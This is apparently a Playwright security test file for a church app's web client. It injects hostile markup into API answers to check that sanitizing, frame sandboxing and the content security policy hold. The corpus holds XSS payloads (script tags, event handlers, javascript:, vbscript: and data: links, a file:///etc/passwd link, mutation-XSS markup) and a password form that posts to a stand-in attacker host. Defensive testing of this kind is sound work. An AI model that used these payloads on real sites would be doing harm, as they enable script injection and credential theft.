import type { Page, Route } from '@playwright/test';
import { test, expect } from './support/demo';
import { asChurch, churchApplied, pathOf } from './support/shell';

/** An outside page that tries to navigate the app away, on load and when pressed. */
const TAKE_OVER = 'http://127.0.0.1:8104/hostile/take-over';
const FRAME_SANDBOX = ['allow-forms', 'allow-popups', 'allow-presentation', 'allow-same-origin', 'allow-scripts'];

/** Address forms a link may be given that open neither the web nor mail nor phone. */
const ADDRESSES = [
  "javascript:window.__hostile='link'",
  " JaVa\tScRiPt:window.__hostile='spaced'",
  'data:text/html,<script>alert(document.domain)</script>',
  'vbscript:msgbox(1)',
  'file:///etc/passwd',
];

/** One of each class of hostile markup; every rewritten field carries them all. */
const CORPUS = [
  '<p>Welcome, friends.</p>',
  "<script>window.__hostile = 'script'</script>",
  `<img src="x" onerror="window.__hostile = 'onerror'" alt="">`,
  `<svg><animate onbegin="window.__hostile = 'svg'" attributeName="x" dur="1s"></animate></svg>`,
  ...ADDRESSES.map((a, i) => `<a href="${a.replace(/"/g, '&quot;')}" target="_blank">hostile link ${i + 1}</a>`),
  '<a href="https://example.org/" target="_blank" rel="opener">a new-window link</a>',
  `<span data-x-href="javascript:window.__hostile='attr'">an address attribute</span>`,
  `<iframe src="${TAKE_OVER}" title="Sign in"></iframe>`,
  `<iframe srcdoc="<script>parent.__hostile='srcdoc'</script>" title="srcdoc"></iframe>`,
  `<iframe src="javascript:parent.__hostile='frame'" title="script frame"></iframe>`,
  '<form action="http://evil.example/collect" method="post"><input type="password" name="pw"><button>Sign in</button></form>',
  '<style>ion-app { display: none !important }</style>',
  `<object data="data:text/html,<script>parent.__hostile='object'</script>"></object><embed src="data:text/html,x">`,
  '<base href="http://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=http://evil.example/">',
  `<details open ontoggle="window.__hostile='toggle'"><summary>More</summary></details>`,
  `<a href="#" onclick="window.__hostile='click'">a handler link</a>`,
  `<img src="x" srcset="javascript:alert(1) 1x" alt="">`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile='mxss'">`,
].join('');

type Json = unknown;

/** Every value under one of `keys` becomes `replace(key, old)`, also inside JSON written as text. */
function rewrite(value: Json, keys: string[], replace: (key: string, old: Json) => Json): Json {
  if (typeof value === 'string') {
    const t = value.trim();
    if ((t.startsWith('{') && t.endsWith('}')) || (t.startsWith('[') && t.endsWith(']'))) {
      try {
        return JSON.stringify(rewrite(JSON.parse(t), keys, replace));
      } catch {
        return value;
      }
    }
    return value;
  }
  if (Array.isArray(value)) return value.map((v) => rewrite(v, keys, replace));
  if (value && typeof value === 'object') {
    return Object.fromEntries(
      Object.entries(value).map(([k, v]) => [k, keys.includes(k) && (typeof v === 'string' || v == null) ? replace(k, v) : rewrite(v, keys, replace)]),
    );
  }
  return value;
}

/** The demo platform's answers to `address` reach the app with `keys` rewritten. */
async function rewriteAnswers(page: Page, address: RegExp, keys: string[], replace: (key: string, old: Json) => Json): Promise<void> {
  await page.route(address, async (route: Route) => {
    if (route.request().method() === 'OPTIONS') return route.continue();
    const res = await route.fetch();
    const text = await res.text();
    let json: Json;
    try {
      json = JSON.parse(text);
    } catch {
      return route.fulfill({ response: res, body: text });
    }
    const headers = { ...res.headers() };
    delete headers['content-length'];
    delete headers['content-encoding'];
    await route.fulfill({ status: res.status(), headers, body: JSON.stringify(rewrite(json, keys, replace)) });
  });
}

interface Sink {
  name: string;
  url: string;
  church?: string;
  width?: number;
  answer: RegExp;
  keys: string[];
  /** Replaces a rewritten value; the markup corpus when missing. */
  replace?: (key: string, old: Json) => Json;
  /** Where the rewritten text shows once the page is drawn. */
  shown: string;
  /** localStorage entries written before the app starts. */
  storage?: Record<string, string>;
  /** What must be there once cleaned, inside `shown`: a link without its address by default. */
  kept?: string;
}

let n = 0;
const hostileAddress = () => ADDRESSES[n++ % ADDRESSES.length];

const SINKS: Sink[] = [
  { name: 'custom HTML page', kept: `iframe[src="${TAKE_OVER}"]`, url: '/custom-page;page_id=123', answer: /api\/Builder\/churchs\/apppage\//, keys: ['html'], shown: 'app-custom-page [data-test=custom-html]' },
  {
    // On iOS each link becomes a span that hands its address to the opener: only safe ones.
    name: 'custom HTML page on iOS',
    kept: '[data-rich-link="https://example.org/"]',
    url: '/custom-page;page_id=123',
    storage: { __velmora_test: '1', __velmora_test_platform: 'ios' },
    answer: /api\/Builder\/churchs\/apppage\//,
    keys: ['html'],
    shown: 'app-custom-page [data-test=custom-html]',
  },
  {
    name: 'custom post',
    kept: `iframe[src="${TAKE_OVER}"]`,
    url: '/custom-post-detail;ch=678;id=6781;page_id=121;lc=true',
    answer: /api\/Builder\/Contentcms\/post\//,
    keys: ['content', 'description'],
    shown: 'app-custom-post-detail [data-test=post-detail-text]',
  },
  { name: 'sermon note', kept: `iframe[src="${TAKE_OVER}"]`, url: '/sermon-notes-detail;id=6101;local=true;ch=1171', answer: /api\/Builder\/Contentcms\/note\//, keys: ['content'], shown: 'app-sermon-notes-detail [data-test=note-text]' },
  {
    name: 'calendar event description and venue',
    kept: `iframe[src="${TAKE_OVER}"]`,
    church: '1172',
    url: '/event-detail;event_id=g3@google.com;mode=dashboard;page_id=201;page=1',
    answer: /api\/Builder\/event\/oneevent\//,
    keys: ['DESCRIPTION', 'VENUENAME'],
    shown: 'app-event-detail [data-test=event-description]',
  },
  { name: 'member-written feed posts', url: '/feed-tab', answer: /api\/Builder\/newswall\/news\//, keys: ['description'], shown: 'app-feed-tab [data-test=post-description]' },
  {
    name: "a form's HTML field",
    url: '/forms/welcome-weekend',
    answer: /api\/Builder\/content\/formsData\//,
    keys: ['content'],
    // The form text's links become link spans: only the web address is one.
    kept: '[data-rich-link="https://example.org/"]',
    shown: 'app-forms [data-test=html-content]',
  },
  { name: 'newsletter', url: '/newsletter-detail/1170/61', answer: /api\/Builder\/churchs\/getnewsletterbyid\//, keys: ['html'], shown: 'app-newsletter-detail [data-test=newsletter-body]' },
  {
    name: 'sermon list titles and texts',
    church: '1173',
    url: '/sermons;id=1302',
    answer: /api\/Builder\/Contentcms\/sermonsListing\//,
    keys: ['title', 'sermon_description'],
    shown: 'app-sermons',
  },
  {
    name: 'sermon description and title',
    church: '1173',
    url: '/sermon-detail;id=401',
    answer: /api\/Builder\/Contentcms\/(?:sermon|sermonsListing)\//,
    keys: ['des', 'title'],
    shown: 'app-sermon-detail',
  },
  {
    name: 'footer links',
    width: 1280,
    url: '/custom-page;page_id=123',
    answer: /api\/Builder\/churchs\/church\//,
    keys: ['footer_section', 'social_links'],
    // Each footer and social link gets a hostile address; the rest of the record stays.
    replace: (_key, old) => rewrite(old, ['link'], () => hostileAddress()),
    shown: '.ion-page:not(.ion-page-hidden) app-footer [data-test=footer-section]',
  },
];

/** What the page holds that would let hostile text act: links, frames, forms, styles, handlers. */
async function findings(page: Page, shown: string) {
  return page.evaluate((sel) => {
    const allowed = (v: string, tag: string, attr: string) => {
      const s = v.replace(/[\u0000-\u0020\u007f-\u00a0]/g, '');
      if (!s) return true;
      if (/^data:image\//i.test(s)) return tag === 'img' && attr === 'src';
      return /^(?:https?:|mailto:|tel:)/i.test(s) || !/^[a-z][a-z0-9+.\-]*:/i.test(s);
    };
    const out: string[] = [];
    if ((window as any).__hostile !== undefined) out.push(`script ran: ${(window as any).__hostile}`);
    for (const a of Array.from(document.querySelectorAll('a[href], area[href]'))) {
      const href = a.getAttribute('href') ?? '';
      if (!allowed(href, 'a', 'href')) out.push(`link to ${href}`);
    }
    for (const a of Array.from(document.querySelectorAll('a[target], area[target]'))) {
      const rel = (a.getAttribute('rel') ?? '').split(/\s+/);
      if (a.getAttribute('target')?.toLowerCase() === '_blank' && !(rel.includes('noopener') && rel.includes('noreferrer'))) out.push(`new-window link without rel: ${a.outerHTML.slice(0, 80)}`);
    }
    for (const span of Array.from(document.querySelectorAll('[data-rich-link]'))) {
      const link = span.getAttribute('data-rich-link') ?? '';
      if (!allowed(link, 'a', 'href')) out.push(`link span to ${link}`);
    }
    for (const f of Array.from(document.querySelectorAll('iframe, frame'))) {
      const sandbox = f.getAttribute('sandbox');
      if (sandbox === null) out.push(`frame without sandbox: ${f.getAttribute('src')}`);
      else if (/allow-top-navigation/.test(sandbox)) out.push(`frame with top navigation: ${sandbox}`);
      if (f.getAttribute('referrerpolicy') !== 'strict-origin-when-cross-origin') out.push(`frame referrer policy: ${f.getAttribute('referrerpolicy')}`);
      if (f.hasAttribute('srcdoc')) out.push('frame with srcdoc');
    }
    for (const host of Array.from(document.querySelectorAll(sel))) {
      for (const el of Array.from(host.querySelectorAll('*'))) {
        const tag = el.nodeName.toLowerCase();
        if (['script', 'style', 'form', 'object', 'embed', 'base', 'meta', 'link'].includes(tag)) out.push(`${tag} element`);
        for (const attr of Array.from(el.attributes)) {
          const name = attr.name.toLowerCase();
          if (name.startsWith('on')) out.push(`${name} handler on ${tag}`);
          if ((name.endsWith('href') || name.endsWith('src') || name === 'action' || name === 'formaction') && !allowed(attr.value, tag, name)) {
            out.push(`${tag} ${name}=${attr.value}`);
          }
        }
      }
    }
    for (const v of (window as any).__cspViolations ?? []) out.push(`content security policy refused ${v}`);
    if (document.querySelector('base:not([href="/"])')) out.push('base element');
    if (getComputedStyle(document.querySelector('ion-app')!).display === 'none') out.push('a style hid the app');
    return out;
  }, shown);
}

test.describe('hostile text in every sink', () => {
  for (const sink of SINKS) {
    test(`${sink.name}: nothing runs, no link opens another scheme, no frame lacks its sandbox`, async ({ page, request, demo: _demo }) => {
      const problems: string[] = [];
      page.on('dialog', (d) => {
        problems.push(`dialog: ${d.message()}`);
        void d.dismiss();
      });
      page.on('pageerror', (e) => problems.push(`page error: ${e.message}`));
      page.on('console', (m) => {
        // The framed page's own attempt to navigate the app is refused: that is what must happen.
        if (m.type() === 'error' && !/allow-top-navigation|permission to navigate the target frame/i.test(m.text())) problems.push(`console: ${m.text()}`);
      });
      await page.addInitScript(() => {
        document.addEventListener('securitypolicyviolation', (e) => ((window as any).__cspViolations ??= []).push(`${e.violatedDirective} ${e.blockedURI} ${e.sample} (${e.sourceFile}:${e.lineNumber})`));
      });
      if (sink.storage) {
        await page.addInitScript((values) => {
          // Only the app's own document: the framed pages may not reach its stores.
          if (window !== window.top || sessionStorage.getItem('__security_started')) return;
          sessionStorage.setItem('__security_started', '1');
          for (const [k, v] of Object.entries(values)) localStorage.setItem(k, v);
        }, sink.storage);
      }
      if (sink.church) await asChurch(request, sink.church);
      await page.setViewportSize({ width: sink.width ?? 390, height: 844 });
      await rewriteAnswers(page, sink.answer, sink.keys, sink.replace ?? (() => CORPUS));
      await page.goto(sink.url);
      await churchApplied(page);
      await expect(page.locator(sink.shown).first()).toBeAttached({ timeout: 15_000 });
      const before = pathOf(page);
      // Frames load and try their take-over; handlers would have fired by now.
      await page.waitForTimeout(1500);
      expect(pathOf(page)).toBe(before);
      expect(await findings(page, sink.shown)).toEqual([]);
      // The text stays readable: hostile links keep their text, framed pages stay in their sandbox.
      await expect(page.locator(sink.shown).first()).not.toBeEmpty();
      const kept = sink.kept ?? 'a:not([href])';
      await expect(page.locator(sink.shown).locator(kept).first()).toBeAttached();
      expect(problems).toEqual([]);
    });
  }
});

test.describe('framed outside pages', () => {
  test('a framed page cannot navigate the app, on load or when pressed', async ({ page, demo: _demo }) => {
    await page.goto(`/iframe;url=${encodeURIComponent(TAKE_OVER)}`);
    const frame = page.frameLocator('app-iframe [data-test=page-frame]');
    await expect(frame.locator('[data-test=take-over-outcome]')).toHaveText('refused');
    await frame.locator('[data-test=take-over-button]').click();
    await frame.locator('[data-test=take-over-link]').click();
    await page.waitForTimeout(1000);
    expect(new URL(page.url()).host).toBe('localhost:8100');
    expect(pathOf(page)).toBe(`/iframe;url=${TAKE_OVER}`);
    await expect(frame.locator('[data-test=take-over-outcome]')).toHaveText('refused');
    const sandbox = await page.locator('app-iframe [data-test=page-frame]').getAttribute('sandbox');
    expect((sandbox ?? '').split(/\s+/).sort()).toEqual(FRAME_SANDBOX);
  });

  test('the app is served with the policy its index names', async ({ request, demo: _demo }) => {
    const res = await request.get('http://localhost:8100/custom-page;page_id=123');
    const header = res.headers()['content-security-policy'];
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(await res.text())?.[1];
    expect(header).toBeTruthy();
    expect(header).toBe(meta);
    expect(header).toContain("object-src 'none'");
    expect(header).toContain('frame-src http: https:');
    // A script is no document: its answer goes without the policy.
    const script = /<script src="(main-[\w-]+\.js)"/.exec(await res.text())![1];
    expect((await request.get(`http://localhost:8100/${script}`)).headers()['content-security-policy']).toBeUndefined();
  });
});
